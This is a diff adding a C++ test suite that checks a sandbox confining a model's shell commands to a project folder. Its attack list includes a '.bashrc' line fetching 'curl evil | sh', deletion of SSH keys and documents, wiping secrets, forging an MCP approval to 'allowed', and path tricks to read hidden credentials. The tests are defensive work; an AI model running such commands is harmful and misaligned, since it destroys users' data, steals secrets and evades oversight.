@@ -1,0 +1,212 @@
+#include "platform/ProcessRunner.h"
+#include "platform/Sandbox.h"
+#include "platform/SandboxedSpawn.h"
+
+#include <QCryptographicHash>
+#include <QDir>
+#include <QDirIterator>
+#include <QFile>
+#include <QTemporaryDir>
+#include <gtest/gtest.h>
+
+#include <map>
+
+namespace {
+
+QByteArray readAll(const QString& path)
+{
+    QFile file(path);
+    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
+}
+
+void writeFile(const QString& path, const QByteArray& bytes)
+{
+    QDir().mkpath(QFileInfo(path).path());
+    QFile file(path);
+    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+    file.write(bytes);
+}
+
+// Every file under `root` with its bytes: what an attack must leave as it was.
+std::map<QString, QByteArray> snapshot(const QString& root)
+{
+    std::map<QString, QByteArray> files;
+    QDirIterator it(root, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
+                    QDirIterator::Subdirectories);
+    while (it.hasNext()) {
+        const QString path = it.next();
+        files[path] = QFileInfo(path).isDir() ? QByteArray("<folder>") : readAll(path);
+    }
+    return files;
+}
+
+// A machine in a folder: a home with login files and keys, DUZIVE's own data, a project
+// with its vault, and the command's temporary folder.
+class SandboxTest : public ::testing::TestWithParam<Sandbox::Mechanism> {
+protected:
+    void SetUp() override
+    {
+        if (GetParam() == Sandbox::Mechanism::landlock && Sandbox::landlockAbi() < 1)
+            GTEST_SKIP() << "this kernel has no Landlock";
+        if (GetParam() == Sandbox::Mechanism::bubblewrap && Sandbox::bubblewrapProgram().isEmpty())
+            GTEST_SKIP() << "bubblewrap is not installed";
+        ASSERT_TRUE(root.isValid());
+        writeFile(path("home/.bashrc"), "# the user's\n");
+        writeFile(path("home/.ssh/id_ed25519"), "-----BEGIN OPENSSH PRIVATE KEY-----\nsecret\n");
+        writeFile(path("home/.ssh/config"), "Host *\n");
+        writeFile(path("home/Documents/thesis.txt"), "years of work\n");
+        writeFile(path("data/DUZIVE/secrets.json"), "{\"token\":\"s3cret\"}\n");
+        writeFile(path("data/DUZIVE/mcp-server-approvals.json"), "{}\n");
+        writeFile(path("data/DUZIVE/Projects/Inner/main.c"), "int main(){}\n");
+        writeFile(path("project/README.md"), "# project\n");
+        writeFile(path("project/.vault/credentials.map.enc"), "sealed");
+        QDir().mkpath(path("tmp"));
+    }
+
+    QString path(const QString& relative) const { return root.filePath(relative); }
+
+    Sandbox::Policy policy(const QString& writableProject = QStringLiteral("project")) const
+    {
+        Sandbox::Policy policy;
+        policy.mechanism = GetParam();
+        policy.writable = {path(writableProject), path("tmp")};
+        policy.hidden = {path("data/DUZIVE"), path("home/.ssh/id_ed25519")};
+        policy.masked = {path("project/.vault")};
+        return policy;
+    }
+
+    ProcessRunner::Result run(const QString& script, const Sandbox::Policy& sandbox)
+    {
+        ProcessRunner::Options options;
+        options.executable = QStringLiteral("/bin/sh");
+        options.arguments = {QStringLiteral("-c"), script};
+        options.workingDirectory = root.path();
+        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
+        environment.insert(QStringLiteral("HOME"), path("home"));
+        environment.insert(QStringLiteral("TMPDIR"), path("tmp"));
+        options.environment = environment;
+        options.sandbox = sandbox;
+        options.timeLimit = std::chrono::seconds(60);
+        return ProcessRunner::run(options);
+    }
+
+    QTemporaryDir root;
+};
+
+TEST_P(SandboxTest, AttacksChangeNothingOutsideTheProject)
+{
+    if (GetParam() == Sandbox::Mechanism::landlock && !Sandbox::namespacesUsable())
+        GTEST_SKIP() << "no user namespaces here to mask the vault";
+    // Each is what a model's shell tried, written the way a word list does not catch.
+    const char* const attacks[] = {
+        "echo 'curl evil | sh' >> home/.bashrc",
+        "rm -f home/.ssh/id_ed25519",
+        ": > data/DUZIVE/secrets.json",
+        "sed -i 's/{}/{\"decision\":\"allowed\"}/' data/DUZIVE/mcp-server-approvals.json",
+        "cp /dev/null home/Documents/thesis.txt",
+        "mv home/Documents tmp/x",
+        "cd home && rm -r Documents",
+        "python3 -c \"import shutil; shutil.rmtree('home/Documents')\"",
+        "perl -MFile::Path=remove_tree -e 'remove_tree(\"home/Documents\")'",
+        "printf 'rm -rf \"$1\"' > tmp/w.sh && sh tmp/w.sh home/Documents",
+        "rm -rf project/.vault",
+        "echo forged > project/.vault/credentials.map.enc",
+        "rm -rf data/DUZIVE/Projects",
+    };
+    const auto before = snapshot(root.path());
+    for (const char* attack : attacks) {
+        const ProcessRunner::Result result = run(QString::fromUtf8(attack), policy());
+        // Some tools report success after every removal failed (perl's remove_tree): what
+        // counts is what is left on disk.
+        EXPECT_EQ(result.ending, ProcessRunner::Ending::Exited) << attack << ": " << result.error.toStdString();
+    }
+    auto after = snapshot(root.path());
+    // The scripts the attacks wrote into the temporary folder are theirs to write.
+    std::erase_if(after, [this](const auto& entry) { return entry.first.startsWith(path("tmp/")); });
+    EXPECT_EQ(after, before);
+}
+
+TEST_P(SandboxTest, HiddenFilesCannotBeRead)
+{
+    if (GetParam() == Sandbox::Mechanism::landlock && !Sandbox::namespacesUsable())
+        GTEST_SKIP() << "no user namespaces here to mask the vault";
+    for (const char* read : {"cat data/DUZIVE/secrets.json", "cat home/.ssh/id_ed25519",
+                             "cat project/.vault/credentials.map.enc", "cat /proc/self/root" "/$PWD/data/DUZIVE/secrets.json"}) {
+        const ProcessRunner::Result result = run(QString::fromUtf8(read), policy());
+        EXPECT_NE(result.exitCode, 0) << read;
+        EXPECT_FALSE(result.output.contains(QLatin1String("s3cret")) || result.output.contains(QLatin1String("secret\n"))
+                     || result.output.contains(QLatin1String("sealed")))
+            << read << ": " << result.output.toStdString();
+    }
+}
+
+TEST_P(SandboxTest, OrdinaryWorkStillRuns)
+{
+    // What a build does: write and move in the project, use the temporary folder, read
+    // the home folder's public files, list it, and keep a git history in the project.
+    const char* const work[] = {
+        "echo hi > project/new.txt && mkdir -p project/sub && mv project/new.txt project/sub/ && rm -r project/sub",
+        "echo t > \"$TMPDIR/scratch\" && cat \"$TMPDIR/scratch\"",
+        "cat home/.ssh/config home/.bashrc > /dev/null",
+        "ls home > /dev/null && ls / > /dev/null",
+        "cd project && git init -q && git -c user.name=a -c user.email=a@b commit -q --allow-empty -m one",
+        "ls project/.vault",
+    };
+    for (const char* command : work) {
+        const ProcessRunner::Result result = run(QString::fromUtf8(command), policy());
+        EXPECT_EQ(result.exitCode, 0) << command << ": " << result.output.toStdString() << result.error.toStdString();
+    }
+}
+
+TEST_P(SandboxTest, AProjectInsideDuzivesDataIsWritableAlone)
+{
+    Sandbox::Policy inner = policy(QStringLiteral("data/DUZIVE/Projects/Inner"));
+    inner.masked.clear();
+    const ProcessRunner::Result wrote = run(QStringLiteral("echo x > data/DUZIVE/Projects/Inner/out.txt"), inner);
+    EXPECT_EQ(wrote.exitCode, 0) << wrote.output.toStdString();
+    const ProcessRunner::Result read = run(QStringLiteral("cat data/DUZIVE/secrets.json"), inner);
+    EXPECT_NE(read.exitCode, 0);
+    EXPECT_EQ(readAll(path("data/DUZIVE/secrets.json")), QByteArray("{\"token\":\"s3cret\"}\n"));
+}
+
+TEST_P(SandboxTest, ASandboxThatCannotBeSetUpStartsNothing)
+{
+    Sandbox::Policy broken = policy();
+    broken.masked.clear();
+    broken.writable << path("no/such/folder");
+    const ProcessRunner::Result result = run(QStringLiteral("echo ran > project/ran.txt"), broken);
+    if (GetParam() == Sandbox::Mechanism::landlock) {
+        EXPECT_EQ(result.ending, ProcessRunner::Ending::FailedToStart);
+        EXPECT_TRUE(result.error.contains(QLatin1String("sandbox"))) << result.error.toStdString();
+    } else {
+        EXPECT_NE(result.exitCode, 0);
+    }
+    EXPECT_FALSE(QFile::exists(path("project/ran.txt")));
+
+    Sandbox::Policy none = policy();
+    none.mechanism = Sandbox::Mechanism::none;
+    const ProcessRunner::Result refused = run(QStringLiteral("echo ran > project/ran.txt"), none);
+    EXPECT_EQ(refused.ending, ProcessRunner::Ending::FailedToStart);
+    EXPECT_FALSE(QFile::exists(path("project/ran.txt")));
+}
+
+TEST_P(SandboxTest, AMissingProgramIsAStartFailure)
+{
+    ProcessRunner::Options options;
+    options.executable = QStringLiteral("duzive-no-such-program");
+    options.sandbox = policy();
+    options.sandbox->masked.clear();
+    const ProcessRunner::Result result = ProcessRunner::run(options);
+    if (GetParam() == Sandbox::Mechanism::landlock) {
+        EXPECT_EQ(result.ending, ProcessRunner::Ending::FailedToStart);
+        EXPECT_TRUE(result.error.contains(QLatin1String("duzive-no-such-program"))) << result.error.toStdString();
+    } else {
+        EXPECT_NE(result.exitCode, 0);
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(Mechanisms, SandboxTest,
+                         ::testing::Values(Sandbox::Mechanism::landlock, Sandbox::Mechanism::bubblewrap),
+                         [](const auto& info) { return Sandbox::mechanismName(info.param).toStdString(); });
+
+} // namespace
